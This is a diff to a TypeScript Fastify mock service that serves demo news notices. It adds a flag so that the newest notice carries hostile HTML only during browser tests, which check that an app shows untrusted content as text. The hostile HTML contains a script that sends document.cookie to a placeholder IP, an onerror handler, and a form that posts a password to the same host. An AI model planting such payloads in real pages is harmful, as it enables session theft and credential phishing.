@@ -1,7 +1,8 @@
 /**
  * The discipline-inspection news of the demo's lanyin service: more notices than the app lists
- * (it stops at 300), each with its own HTML page on the service's host. The newest one carries a
- * script, an event handler and a form, which the app must show as text and never run.
+ * (it stops at 300), each with its own HTML page on the service's host. With the hostile notice on
+ * (the browser tests, `DEMO_HOSTILE=on`) the newest one carries a script, an event handler and a
+ * form, which the app must show as text and never run; otherwise it is a notice like the others.
  */
 import type { FastifyInstance, FastifyRequest } from 'fastify';
 import { escapeHtml } from '../common/page';
@@ -28,11 +29,17 @@ export interface NoticeRecord {
   author: string;
 }
 
-export function notice(id: number): NoticeRecord {
+export function notice(id: number, hostile = false): NoticeRecord {
   const day = new Date(Date.UTC(2026, 11, 24) - (id - 1) * 86_400_000);
+  const title =
+    id === 1
+      ? hostile
+        ? '关于严肃工作纪律的通知（含脚本的测试页）'
+        : '关于严肃工作纪律的通知'
+      : `${subjects[id % subjects.length]}（第${id}期）`;
   return {
     id,
-    title: id === 1 ? '关于严肃工作纪律的通知（含脚本的测试页）' : `${subjects[id % subjects.length]}（第${id}期）`,
+    title,
     onclick: 1000 - id * 3 + (id % 7) * 11,
     created_at: day.toISOString().slice(0, 10),
     class_id: 16,
@@ -41,17 +48,17 @@ export function notice(id: number): NoticeRecord {
 }
 
 /** One page of notices, newest first, in the shape of the news index. */
-export function noticePage(req: FastifyRequest, page: number, limit: number) {
+export function noticePage(req: FastifyRequest, page: number, limit: number, hostile = false) {
   const first = (page - 1) * limit + 1;
   const ids = Array.from({ length: limit }, (_, i) => first + i).filter((id) => id >= 1 && id <= NOTICE_COUNT);
   const host = ownOrigin(req);
-  return ids.map((id) => ({ ...notice(id), titlepic: `${host}/pic/notice-${id % 6}.jpg`, url: `${host}/notice/${id}.html` }));
+  return ids.map((id) => ({ ...notice(id, hostile), titlepic: `${host}/pic/notice-${id % 6}.jpg`, url: `${host}/notice/${id}.html` }));
 }
 
 /** A notice page as its service writes it: pictures by their own absolute address or by a path relative to the page. */
-function noticeHtml(n: NoticeRecord, pictures: string): string {
+function noticeHtml(n: NoticeRecord, pictures: string, withHostile: boolean): string {
   const hostile =
-    n.id === 1
+    withHostile && n.id === 1
       ? '<script>alert("通知里的脚本"); fetch("http://203.0.113.9/steal?c=" + document.cookie)</script>' +
         '<img src="missing.jpg" onerror="alert(\'onerror\')">' +
         '<form action="http://203.0.113.9/steal"><input name="password" placeholder="密码"><button>提交</button></form>' +
@@ -70,12 +77,15 @@ ${hostile}
 </body></html>`;
 }
 
-export function noticeRoutes(app: FastifyInstance) {
+export function noticeRoutes(app: FastifyInstance, options: { hostile?: boolean } = {}) {
+  const hostile = options.hostile ?? false;
   app.get('/notice/:file', async (req, reply) => {
     const match = /^(\d+)\.html$/.exec((req.params as { file: string }).file);
     const id = match ? Number(match[1]) : 0;
     if (id < 1 || id > NOTICE_COUNT) return reply.code(404).type('text/html; charset=utf-8').send('<p>页面不存在</p>');
-    return reply.type('text/html; charset=utf-8').send(noticeHtml(notice(id), id % 2 === 0 ? `${ownOrigin(req)}/pic` : '../pic'));
+    return reply
+      .type('text/html; charset=utf-8')
+      .send(noticeHtml(notice(id, hostile), id % 2 === 0 ? `${ownOrigin(req)}/pic` : '../pic', hostile));
   });
   app.get('/pic/:file', async (req, reply) => sendDrawing(reply, (req.params as { file: string }).file.replace(/\.\w+$/, '')));
 }
